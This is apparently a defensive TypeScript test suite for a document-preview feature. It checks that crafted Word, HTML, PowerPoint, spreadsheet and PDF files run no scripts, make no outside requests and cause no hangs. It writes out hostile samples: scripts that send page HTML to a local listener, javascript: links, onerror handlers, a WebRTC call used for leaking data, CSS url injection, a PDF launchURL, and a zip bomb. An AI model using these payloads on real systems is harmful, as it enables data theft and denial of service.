import { createSocket } from "node:dgram";
import { once } from "node:events";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { strFromU8, strToU8, unzipSync, zipSync } from "fflate";
import { expect, onTestFinished, test } from "vitest";
import { deckOf } from "#sim/documents/deck.ts";
import { pdfOf } from "#sim/documents/pdf.ts";
import { wordOf } from "#sim/documents/word.ts";
import { workbookOf } from "#sim/documents/workbook.ts";
import { documentPage } from "#test/support/document-page.ts";

/** Somebody who waits for whatever leaves the page. */
async function thief() {
  const heard: string[] = [];
  const server = createServer(({ url = "" }, response) => {
    heard.push(url);
    response.setHeader("access-control-allow-origin", "*").end("x");
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  onTestFinished(() => void server.close());
  // Browsers call each other by way of such a socket, and pass by the rules of their pages.
  const calls = createSocket("udp4", () => heard.push("a call"));
  calls.bind(0, "127.0.0.1");
  await once(calls, "listening");
  onTestFinished(() => void calls.close());
  const address = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { heard, address, caller: `stun:127.0.0.1:${calls.address().port}` };
}

/** A small workbook whose second cell lies in the last column of the last row. */
function farCell(): Uint8Array {
  const parts = unzipSync(workbookOf({ Sheet: [["near"], ["far"]] }));
  const sheet = "xl/worksheets/sheet1.xml";
  const moved = strFromU8(parts[sheet]!)
    .replace("A1:A2", "A1:XFD1048576")
    .replace('r="2"', 'r="1048576"')
    .replace('r="A2"', 'r="XFD1048576"');
  return zipSync({ ...parts, [sheet]: strToU8(moved) });
}

test("hostile files run nothing, fetch nothing from elsewhere, and hold up nobody", async () => {
  const { heard, address, caller } = await thief();
  const steal = (from: string) =>
    `<script>for (const w of [window, parent, top]) { try { w.robbed = "${from}" } catch {} }
      fetch("${address}/${from}?" + encodeURIComponent(document.documentElement.outerHTML.slice(0, 2000))).catch(() => {});
      new Image().src = "${address}/${from}-image";</script>`;
  const call = `<script>
      const call = new RTCPeerConnection({ iceServers: [{ urls: "${caller}" }] });
      call.createDataChannel("all of it");
      call.createOffer().then((offer) => call.setLocalDescription(offer));</script>`;
  const calls = `${call}<iframe srcdoc='${call}'></iframe><p id="frames"></p><script>
      const inner = document.createElement("iframe");
      inner["src" + "doc"] = ${JSON.stringify(call).replaceAll("</", String.raw`<\/`)};
      document.body.append(inner);
      document.querySelector("#frames").innerHTML = "<b>written</b>";</script>`;
  const picture = Buffer.from(
    "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==",
    "base64",
  );
  const { page, show, home } = await documentPage({
    "letter.docx": wordOf([
      "Dear reader",
      { html: steal("word") },
      { link: "click me", to: "javascript:top.robbed='link'" },
      { link: "outside", to: `${address}/link` },
    ]),
    "page.html": `<h1>Site</h1><img src="img/a.png" onerror="top.robbed=1">${steal("page")}${calls}<img src="${address}/p.png">`,
    "still.html": `<link rel="stylesheet" href="style.css"><h1>Still</h1><img id="own" src="/img/a.png"><img src="${address}/s.png"><a href="${address}/go">go</a><meta http-equiv="refresh" content="0;url=${address}/refresh">`,
    "style.css": `@import "${address}/more.css"; h1 { color: rgb(1, 2, 3); background: url(${address}/css.png) }`,
    "img/a.png": picture,
    "talk.pptx": deckOf([
      { title: "Outside", outsidePicture: `${address}/deck.png` },
      { title: "Bubbles", bubbles: '<img src=x onerror="top.robbed=1">' },
    ]),
    "colour.pptx": deckOf([{ title: "Colour", ground: `000), url(${address}/colour), linear-gradient(red` }]),
    "far.xlsx": farCell(),
    "deep.html": "<div>".repeat(200_000),
    "bomb.docx": zipSync({ "word/document.xml": new Uint8Array(300 * 1024 * 1024) }, { level: 9 }),
    "form.pdf": pdfOf([{ lines: ["A form"] }], { script: `app.launchURL("${address}/pdf")` }),
    "half.pdf": pdfOf([{ lines: ["Cut"] }]).subarray(0, 300),
    "wrong.pptx": "This is no presentation",
  });
  const robbed = () => page.evaluate(() => "robbed" in globalThis);
  const answers = async () => {
    const begun = Date.now();
    await page.getByRole("textbox", { name: "Write to" }).or(page.locator("[data-chat-composer]")).first().click();
    return Date.now() - begun;
  };

  const word = await show("letter.docx");
  const paper = word.frameLocator("iframe");
  await paper.getByText("Dear reader").waitFor();
  await paper.getByText("click me").click();
  expect(await robbed()).toBe(false);

  const running = await show("page.html");
  await running.frameLocator("iframe").frameLocator("iframe").getByRole("heading", { name: "Site" }).waitFor();
  await running.getByText("This page runs scripts").waitFor();
  // What an honest page makes by its scripts stands there.
  await running.frameLocator("iframe").frameLocator("iframe").getByText("written").waitFor();
  const inner = running.frameLocator("iframe").frameLocator("iframe");
  expect(await inner.locator("img").first().getAttribute("src")).toBe("img/a.png");
  await running.getByRole("button", { name: "Show pictures instead" }).click();
  await expect.poll(() => inner.locator("img").first().getAttribute("src")).toMatch(/^data:image\/png;base64,/);

  const still = (await show("still.html")).frameLocator("iframe").frameLocator("iframe");
  await expect.poll(() => still.locator("#own").evaluate((image: HTMLImageElement) => image.naturalWidth)).toBe(1);
  await expect.poll(() => still.locator("h1").evaluate((title) => getComputedStyle(title).color)).toBe("rgb(1, 2, 3)");

  const talk = await show("talk.pptx");
  await talk.getByText("Outside", { exact: true }).waitFor();
  await talk.getByText("Bubbles", { exact: true }).scrollIntoViewIfNeeded();
  // Somewhere in it is the bubble that tells its name.
  const chart = await talk.locator("canvas").first().boundingBox();
  for (let at = 0; at < 24 * 12; at++) {
    const [column, row] = [at % 24, Math.floor(at / 24)];
    await page.mouse.move(
      (chart?.x ?? 0) + ((chart?.width ?? 0) * (column + 0.5)) / 24,
      (chart?.y ?? 0) + ((chart?.height ?? 0) * (row + 0.5)) / 12,
    );
  }
  expect(await robbed()).toBe(false);
  await (await show("far.xlsx")).getByRole("gridcell", { name: "near" }).waitFor();
  await (await show("form.pdf")).locator(".textLayer").getByText("A form").waitFor();

  for (const name of ["deep.html", "bomb.docx", "half.pdf", "wrong.pptx", "colour.pptx"]) {
    const preview = await show(name);
    expect(await answers()).toBeLessThan(20_000);
    await preview.getByText(/can’t be shown|too large/).waitFor();
  }
  expect([await robbed(), heard]).toEqual([false, []]);
  const tokens = page.frames().map((frame) => frame.content().catch(() => ""));
  const own = page.mainFrame();
  for (const [at, html] of (await Promise.all(tokens)).entries())
    if (page.frames()[at] !== own) expect(html).not.toMatch(/token=|\/api\/v1\//);
  expect(home.devices.length).toBeGreaterThan(0);
});
